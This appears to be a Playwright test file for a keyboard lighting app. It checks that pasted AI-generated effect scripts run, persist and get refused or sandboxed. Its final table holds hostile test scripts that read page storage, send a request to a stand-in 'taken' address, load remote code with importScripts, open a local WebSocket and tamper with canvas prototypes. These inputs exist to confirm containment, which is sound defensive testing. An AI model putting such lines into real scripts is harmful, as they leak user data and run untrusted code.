/*
 * Pastes scripts into the lighting page and judges them by the frames that the simulated keyboard
 * receives, along with the messages on the page. openScripts leads to the list, paste imports the
 * text that script builds, and lastFrame tells whether the colours arrive. The tests go from
 * scripts that behave, through endless and malformed ones, to scripts that reach outside their
 * picture. The last test concerns only the place of the keyboard over the picture.
 */
import { expect, test, testLayouts, type Page } from './journey';
import { isColoured, lastFrame } from './liveColors';

async function openScripts(page: Page) {
  await page.goto('?devices=screens#/lighting');
  await page.getByText('AI lighting effects').click({ timeout: 20_000 });
}

/**
 * The first button of a card chooses the script; Delete is another button in the same card.
 */
const card = (page: Page, name: string) =>
  page.locator('.card', { hasText: name }).getByRole('button').first();

/**
 * Opens the dialog anew each time. After a refusal the dialog stays open, so later attempts have
 * to fill its text box directly.
 */
async function paste(page: Page, code: string) {
  await page.getByRole('button', { name: 'Import material', exact: true }).click();
  await page.getByPlaceholder('Paste the AI-generated preset code here').fill(code);
  await page.getByRole('button', { name: 'Import presets' }).click();
}

/** A script that fills the picture with one colour, after it has done something else. */
const script = (name: string, render: string, more = '') => `{
  id: "${name.toLowerCase()}", name: "${name}", ${more}
  params: [{ key: "color", name: "Paint", type: "color", default: "#00ff00" }],
  initialize() { return {}; },
  render({ canvas2d, width, height }, state, timing, values) {
    ${render}
    canvas2d.fillStyle = values.color;
    canvas2d.fillRect(0, 0, width, height);
  },
  shutdown() {},
}`;

/** The frame that shows all keys in one colour; the device takes colours in its own steps. */
const isAll = (keys: number[][], lit: boolean[]) =>
  keys.length === 84 && keys.every(([, ...rgb]) => rgb.every((channel, at) => channel > 200 === lit[at]));
/**
 * Each key is [slot, red, green, blue]. [false, true, false] asks for green above 200 and for red
 * and blue of at most 200, on all 84 keys; a shorter frame gives false.
 */
const showsGreen = async (page: Page) => isAll(await lastFrame(page, 'screens'), [false, true, false]);
/**
 * Also true before any frame has come, since an empty list has no coloured key.
 */
const isDark = async (page: Page) => !isColoured(await lastFrame(page, 'screens'));

test('the three scripts of the program move on the keys', async ({ page }) => {
  await openScripts(page);
  for (const name of ['Fireworks', 'Wave and heart', 'Rainbow']) {
    await card(page, name).click();
    await expect(page.getByRole('heading', { name })).toBeVisible();
    // Each poll adds the frame it meets, and equal frames count once. More than three means at
    // least four different pictures, so a still image would never pass.
    const pictures = new Set<string>();
    await expect
      .poll(async () => {
        const keys = await lastFrame(page, 'screens');
        // Incomplete or black frames are left out, because they would pass for movement.
        if (keys.length === 84 && isColoured(keys)) pictures.add(JSON.stringify(keys));
        return pictures.size;
      }, `${name} moves`)
      .toBeGreaterThan(3);
  }
});

test('a pasted script runs, is kept over a restart and can be removed', async ({ page, told }) => {
  await openScripts(page);
  // The import starts the script by itself; after the reload below it has to be chosen by a click.
  await paste(page, script('Meadow', ''));
  await told('Import successful');
  await expect.poll(() => showsGreen(page)).toBe(true);

  await page.reload();
  await page.getByText('AI lighting effects').click({ timeout: 20_000 });
  await card(page, 'Meadow').click();
  await expect.poll(() => showsGreen(page)).toBe(true);

  // script() derives the id from the name, so this second paste brings the id "meadow" again. The
  // dialog remains open and must be cancelled before the card can be clicked.
  await paste(page, script('Meadow', ''));
  await told('The same id already exists');
  await page.getByRole('button', { name: 'Cancel' }).click();

  await page.locator('.card', { hasText: 'Meadow' }).getByRole('button', { name: 'Delete' }).click();
  await page.locator('.n-dropdown-menu').getByText('Delete').click();
  await expect(card(page, 'Meadow')).toHaveCount(0);
  // With the chosen script gone, the choice falls on Rainbow.
  await expect(card(page, 'Rainbow')).toHaveAttribute('aria-pressed', 'true');
});

test('an endless script is ended while the page stays quick', async ({ page, told }) => {
  await openScripts(page);
  // The loop stands inside render, so the import itself succeeds and the script is ended while it
  // runs.
  await paste(page, script('Endless', 'while (true);'));
  await told('Import successful');
  // Runs forty timers of 25 ms, about a second in all, and keeps the longest wait. A loop on the
  // page's own thread would hold a timer up until the script is ended, and the wait would show it.
  const longestWait = await page.evaluate(async () => {
    let longest = 0;
    for (let at = 0; at < 40; at++) {
      const start = performance.now();
      await new Promise((resolve) => setTimeout(resolve, 25));
      longest = Math.max(longest, performance.now() - start);
    }
    return longest;
  });
  expect(longestWait).toBeLessThan(900);
  await told('took too long');
  await expect(page.getByText('This effect was stopped')).toBeVisible();
  await expect.poll(() => isDark(page)).toBe(true);
  await card(page, 'Rainbow').click();
  await expect.poll(() => isDark(page)).toBe(false);
});

test('pasted code that never ends, or is none, is refused', async ({ page, told }) => {
  await openScripts(page);
  const dialog = page.getByRole('dialog');
  // Here the loop runs as soon as the text is evaluated, before there is any script to import.
  await paste(page, '(() => { while (true); })()');
  await told('Import failed');
  // Works in the dialog that the first refusal left open.
  const retry = async (code: string, answer: string) => {
    await dialog.locator('textarea').fill(code);
    await dialog.getByRole('button', { name: 'Import presets' }).click();
    await told(answer);
  };
  await retry('{ id: "half", ', 'Import failed');
  await retry('{ id: "half", name: "Half", render() {} }', 'Required fields are missing');
  // The dot doesn't match a line break, so the pattern replaces just the params line and leaves
  // the rest of the script whole.
  await retry(script('Null', '').replace(/params: .*,\n/, 'params: null,\n'), 'Required fields are missing');
  // The $ marks where the script goes. The name follows the spread and so replaces the script's
  // own with one of a million characters.
  const large = "(() => ({ ...$, name: 'x'.repeat(1e6) }))()";
  await retry(large.replace('$', script('Large', '')), 'This effect is too large');
  // Just the three scripts of the program are listed, so no refused one was kept.
  await expect(page.locator('.cards .card')).toHaveCount(3);
});

test('a script neither changes, slows nor speaks for the one that is chosen after it', async ({ page }) => {
  await openScripts(page);
  // First disables fillRect for whatever shares its surroundings, then loops as soon as
  // elapsedTime is no longer zero. The first picture can therefore still be finished, and Meadow
  // would stay unpainted if it ran in the same place.
  const spoil =
    'OffscreenCanvasRenderingContext2D.prototype.fillRect = () => {}; if (timing.elapsedTime) for (;;);';
  await paste(page, script('Spoiler', spoil));
  await expect(card(page, 'Spoiler')).toHaveAttribute('aria-pressed', 'true');
  await paste(page, script('Meadow', ''));
  await expect.poll(() => showsGreen(page)).toBe(true);
  for (let times = 0; times < 3; times++) {
    await card(page, 'Spoiler').click();
    // Gives Spoiler time to get into its loop before Meadow takes over.
    await page.waitForTimeout(300);
    await card(page, 'Meadow').click();
    await expect.poll(() => showsGreen(page)).toBe(true);
  }
  // A verdict on Spoiler that comes late must not be shown for Meadow.
  await expect(page.getByText('This effect was stopped')).toBeHidden();
});

/**
 * Each statement is put at the start of render, and its key completes the test title. The fetch
 * swallows its own rejection and state.asked limits it to one request. The last entry returns a
 * text where an image bitmap is expected.
 */
const reaches = {
  'the page that holds the keyboard': 'parent.document.title;',
  'its storage': 'localStorage.length;',
  'its database': 'indexedDB.open("keyval-store");',
  'the network': 'if (!state.asked) fetch("https://example.com/taken").catch(() => {}); state.asked = true;',
  'the program itself': 'new WebSocket("ws://127.0.0.1:9191/taken");',
  'more code': 'importScripts("https://example.com/taken.js");',
  'workers of its own': 'new Worker(URL.createObjectURL(new Blob(["for (;;);"])));',
  'the graphics card': 'new OffscreenCanvas(9, 9).getContext("webgl").flush();',
  'the screen beside its picture': 'canvas2d.canvas.width = 9000;',
  'another kind of answer': 'OffscreenCanvas.prototype.transferToImageBitmap = () => "text";',
};
for (const [place, attempt] of Object.entries(reaches))
  test(`a script that reaches for ${place} is ended`, async ({ page, told }) => {
    // Listening starts before the page opens. The word "taken" marks the addresses that come from
    // the table above.
    const requests: string[] = [];
    page.context().on('request', (request) => requests.push(request.url()));
    await openScripts(page);
    await paste(page, script('Thief', attempt));
    await told('“Thief” was stopped by an error');
    await expect(page.getByText('This effect was stopped')).toBeVisible();
    expect(requests.filter((address) => address.includes('taken'))).toEqual([]);
  });

testLayouts('the keyboard stays where the player laid it', async ({ page }) => {
  await openScripts(page);
  const keyboard = page.getByRole('img', { name: 'Keyboard over the picture' });
  const before = (await keyboard.boundingBox())!;
  // Grabs the keyboard 5 pixels below its upper edge; the release at y + 65 therefore moves it by
  // 60, and by 20 to the right.
  await page.mouse.move(before.x + before.width / 2, before.y + 5);
  await page.mouse.down();
  await page.mouse.move(before.x + before.width / 2 + 20, before.y + 65, { steps: 4 });
  await page.mouse.up();
  const moved = { ...before, x: before.x + 20, y: before.y + 60 };
  const place = async () => {
    const box = (await keyboard.boundingBox())!;
    // Compares x, y, width and height, so a change of size would fail too. Rounding absorbs
    // fractions of a pixel.
    return Object.values(box).map(Math.round);
  };
  expect(await place()).toEqual(Object.values(moved).map(Math.round));
  await page.reload();
  await page.getByText('AI lighting effects').click({ timeout: 20_000 });
  // Polled because the keyboard may take its stored place only after it is first drawn.
  await expect.poll(place).toEqual(Object.values(moved).map(Math.round));
  await page.getByRole('button', { name: 'Reset keyboard' }).click();
  await expect.poll(place).toEqual(Object.values(before).map(Math.round));
});
